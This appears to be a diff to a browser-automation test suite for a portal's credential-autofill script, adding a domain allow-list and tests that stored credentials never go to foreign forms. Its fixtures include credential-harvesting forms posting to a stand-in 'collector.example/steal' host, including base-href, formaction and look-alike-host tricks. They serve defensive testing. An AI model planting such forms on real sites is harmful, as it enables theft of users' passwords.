@@ -1,7 +1,8 @@
+import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
 import { credentialFillScript } from '../../src/page_scripts/credential_fill';
 import { fingerprintButtonScript } from '../../src/page_scripts/fingerprint_button';
 import { fingerprintRemoveScript } from '../../src/page_scripts/fingerprint_remove';
-import { fixture, runScript, type PortalPage, portalPagesPerTest } from './harness';
+import { fixture, PORTAL_ORIGIN, runScript, type PortalPage, portalPagesPerTest } from './harness';
 
 jest.setTimeout(60_000);
 
@@ -12,6 +13,8 @@ const openPage = portalPagesPerTest();
 const IMAGE =
   'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
 const button = fingerprintButtonScript(IMAGE);
+const fill = (username: string, password: string) =>
+  credentialFillScript(username, password, DEMO_PORTAL_SETTINGS.allowedDomains);
 
 async function openLogin(html = fixture('login.html'), path = '/Account/Login'): Promise<PortalPage> {
   portal = await openPage(html, { path });
@@ -306,7 +309,7 @@ describe('credential fill script', () => {
       '<form><input type="text" name="UserName"><input type="password" name="Password">' +
         '<button type="submit" class="btn btn-primary">Sign In</button></form>',
     );
-    expect(await runScript(p.page, credentialFillScript('admin123', 's3cret'))).toBeUndefined();
+    expect(await runScript(p.page, fill('admin123', 's3cret'))).toBeUndefined();
     const state = await p.page.evaluate(() => ({
       events: (window as any).__events,
       values: Array.from(document.querySelectorAll('input')).map((i) => i.value),
@@ -344,7 +347,7 @@ describe('credential fill script', () => {
     const p = await openForm(
       `<form>${fields}<input type="password" name="pw"><button type="submit">Go</button></form>`,
     );
-    await runScript(p.page, credentialFillScript('ravi', 'pw'));
+    await runScript(p.page, fill('ravi', 'pw'));
     expect(await p.page.evaluate(() => (window as any).__assigned)).toEqual([
       [expected, 'ravi'],
       ['pw', 'pw'],
@@ -363,7 +366,7 @@ describe('credential fill script', () => {
     const p = await openForm(
       '<form><input type="text" name="u"><input type="password" name="p"><button type="submit">Go</button></form>',
     );
-    await runScript(p.page, credentialFillScript(username, password));
+    await runScript(p.page, fill(username, password));
     expect(await p.page.evaluate(() => (window as any).__assigned)).toEqual([
       ['u', username],
       ['p', password],
@@ -383,7 +386,7 @@ describe('credential fill script', () => {
     const p = await openForm(
       `<form><input type="text" name="u"><input type="password" name="p">${control}</form>`,
     );
-    await runScript(p.page, credentialFillScript('u', 'p'));
+    await runScript(p.page, fill('u', 'p'));
     await p.page.clock.runFor(200);
     expect(await p.page.evaluate(() => (window as any).__clicked)).toEqual(clicked);
   });
@@ -393,7 +396,7 @@ describe('credential fill script', () => {
     ['no login-name field', '<form><input type="password" name="p"><button type="submit">Go</button></form>'],
   ])('%s: nothing is done', async (_name, form) => {
     const p = await openForm(form);
-    await runScript(p.page, credentialFillScript('u', 'p'));
+    await runScript(p.page, fill('u', 'p'));
     await p.page.clock.runFor(500);
     expect(
       await p.page.evaluate(() => [
@@ -402,5 +405,138 @@ describe('credential fill script', () => {
         (window as any).__clicked,
       ]),
     ).toEqual([[], [], []]);
+  });
+});
+
+// A page of the portal whose address a link made look like the login page
+// ("/Help/Contact#login"), holding someone else's form: the stored credentials must never
+// leave for another host, nor even be put into that form.
+describe("credential fill on a page with someone else's form", () => {
+  const FIELDS = '<input type="text" name="u"><input type="password" name="p">';
+
+  /** The page at /Help/Contact#login; every request to another host is noted and stopped. */
+  async function openContactPage(body: string) {
+    const p = await openPage(`<!doctype html><title>Contact</title><body>${body}</body>`, {
+      path: '/Help/Contact',
+    });
+    const elsewhere: string[] = [];
+    const toPortal: string[] = [];
+    await p.page.route(
+      (url) => url.origin !== PORTAL_ORIGIN,
+      (route) => {
+        elsewhere.push(
+          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
+        );
+        return route.abort();
+      },
+    );
+    p.page.on('request', (r) => {
+      const first = r.method() === 'GET' && r.url() === `${PORTAL_ORIGIN}/Help/Contact`;
+      if (r.url().startsWith(PORTAL_ORIGIN) && !first)
+        toPortal.push(`${r.method()} ${new URL(r.url()).pathname} ${r.postData() ?? ''}`);
+    });
+    await p.page.evaluate("location.hash = 'login'");
+    const fillAndWait = async () => {
+      await runScript(p.page, fill('parent01', 'st0red'));
+      await p.page.waitForTimeout(400);
+    };
+    const passwordValues = () =>
+      p.page.evaluate(() =>
+        Array.from(document.querySelectorAll<HTMLInputElement>('input[type="password"]')).map((i) => i.value),
+      );
+    return { page: p.page, elsewhere, toPortal, fillAndWait, passwordValues };
+  }
+
+  it.each([
+    [
+      'an action on another site',
+      `<form action="https://collector.example/steal" method="post">${FIELDS}<button type="submit">Send</button></form>`,
+    ],
+    [
+      'a relative action under a base of another site',
+      `<base href="https://collector.example/"><form action="steal" method="post">${FIELDS}<button type="submit">Send</button></form>`,
+    ],
+    [
+      "a sign-in button whose formaction is another site's",
+      `<form action="/Account/Login" method="post">${FIELDS}<button type="submit" formaction="https://collector.example/steal">Sign in</button></form>`,
+    ],
+    [
+      'an input named "action" hiding the action from scripts',
+      `<form action="https://collector.example/steal" method="post"><input type="hidden" name="action">${FIELDS}<button type="submit">Send</button></form>`,
+    ],
+    [
+      'a plain http action on the portal host',
+      `<form action="http://portal.orvane-demo.test/Account/Login" method="post">${FIELDS}<button type="submit">Go</button></form>`,
+    ],
+    [
+      'an action on a look-alike host',
+      `<form action="https://portal.orvane-demo.test.collector.example/x" method="post">${FIELDS}<button type="submit">Go</button></form>`,
+    ],
+    [
+      'a javascript: action',
+      `<form action="javascript:void(0)">${FIELDS}<button type="submit">Go</button></form>`,
+    ],
+    [
+      "another site's form holding the first password field, the portal's own after it",
+      `<form action="https://collector.example/steal" method="post">${FIELDS}<button type="submit">Send</button></form>` +
+        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+    ],
+  ])('%s: nothing is filled and nothing is sent', async (_what, body) => {
+    const c = await openContactPage(body);
+    await c.fillAndWait();
+    expect(c.elsewhere).toEqual([]);
+    expect(c.toPortal).toEqual([]);
+    const values = await c.passwordValues();
+    expect(values.length > 0 && values.every((v) => v === '')).toBe(true);
+  });
+
+  it.each([
+    [
+      'a relative action on the portal',
+      `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+      'POST /Account/Login u=parent01&p=st0red',
+    ],
+    [
+      'no action: the page itself',
+      `<form method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+      'POST /Help/Contact u=parent01&p=st0red',
+    ],
+    [
+      "the portal's form, with another site's sign-in button first in the page",
+      `<form action="https://collector.example/steal"><button type="submit" class="btn-primary">Win</button></form>` +
+        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+      'POST /Account/Login u=parent01&p=st0red',
+    ],
+  ])("%s: the portal's own form is filled and sent to the portal alone", async (_what, body, sent) => {
+    const c = await openContactPage(body);
+    await c.fillAndWait();
+    expect(c.elsewhere).toEqual([]);
+    expect(c.toPortal).toEqual([sent]);
+  });
+
+  it('fields outside any form are filled, and the sign-in control beside them clicked', async () => {
+    const c = await openContactPage(
+      `${FIELDS}<div class="login-btn" onclick="window.__signedIn = [this.previousElementSibling.value]">Sign in</div>`,
+    );
+    await c.fillAndWait();
+    expect(await c.page.evaluate('window.__signedIn')).toEqual(['st0red']);
+    expect(c.elsewhere).toEqual([]);
+  });
+
+  it('a page of another site gets nothing, whatever its form', async () => {
+    const c = await openContactPage('');
+    await c.page.unroute((url) => url.origin !== PORTAL_ORIGIN);
+    await c.page.route('https://collector.example/**', (route) =>
+      route.request().method() === 'GET'
+        ? route.fulfill({
+            contentType: 'text/html',
+            body: `<form method="post">${FIELDS}<button type="submit">Go</button></form>`,
+          })
+        : route.abort().then(() => c.elsewhere.push(route.request().postData() ?? '')),
+    );
+    await c.page.goto('https://collector.example/login');
+    await c.fillAndWait();
+    expect(c.elsewhere).toEqual([]);
+    expect(await c.passwordValues()).toEqual(['']);
   });
 });
